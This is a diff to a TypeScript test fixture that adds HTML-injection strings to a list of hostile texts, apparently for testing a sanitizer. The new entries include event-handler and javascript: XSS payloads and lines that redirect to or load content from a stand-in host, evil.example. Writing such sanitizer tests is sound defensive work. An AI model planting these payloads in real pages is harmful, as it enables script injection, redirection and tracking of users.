@@ -14,6 +14,16 @@ export const HOSTILE_TEXTS: readonly string[] = [
   '<noscript><p title="</noscript><img src=x onerror=window.__pwned=1>">',
   '[em_1" onerror="window.__pwned=1]',
   '&lt;script&gt;window.__pwned=1&lt;/script&gt;',
+  '<img class="img11" src="./arclist/3.gif" onload="window.__pwned=1">',
+  '<br onmouseover="window.__pwned=1" style="display:block;height:999px">',
+  '<a href="javascript:window.__pwned=1">新手指南</a>',
+  '<details open ontoggle="window.__pwned=1">x</details>',
+  '<video><source onerror="window.__pwned=1"></video>',
+  '<base href="https://evil.example/"><img class="img11" src="./arclist/5.gif">',
+  '<meta http-equiv="refresh" content="0;url=https://evil.example/">',
+  '<object data="https://evil.example/x.swf"></object><embed src="https://evil.example/x">',
+  '<img src="https://evil.example/track.gif" srcset="https://evil.example/a.png 2x">',
+  '<style>@import "https://evil.example/x.css";</style>',
 ];
 
 export const HOSTILE_PATHS: readonly string[] = [
